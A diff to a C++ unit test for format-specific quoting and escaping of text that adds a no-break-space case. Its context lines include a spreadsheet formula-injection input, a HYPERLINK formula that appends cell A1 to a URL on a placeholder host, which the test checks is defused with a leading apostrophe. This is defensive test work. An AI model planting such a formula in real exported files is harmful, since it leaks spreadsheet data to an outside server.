@@ -155,6 +155,7 @@ TEST(ScoresTest, TextIsQuotedAndEscapedPerFormat) {
        "b",
        "a  b", R"("a\u007f\u009bb")"},
       {"UTF-8 kept", "Nguy\xE1\xBB\x85n", "Nguy\xE1\xBB\x85n", "\"Nguy\xE1\xBB\x85n\""},
+      {"no-break space, just past C1", "a\xC2\xA0!", "a\xC2\xA0!", "\"a\xC2\xA0!\""},
       {"Latin-1 byte", "Jos\xE9", "Jos" + kFffd, "\"Jos" + kFffd + "\""},
       {"NUL", std::string("a\0b", 3), "a b", R"("a\u0000b")"},
       {"formula", R"x(=HYPERLINK("http://x/?"&A1,"Xem"))x", R"x("'=HYPERLINK(""http://x/?""&A1,""Xem"")")x",
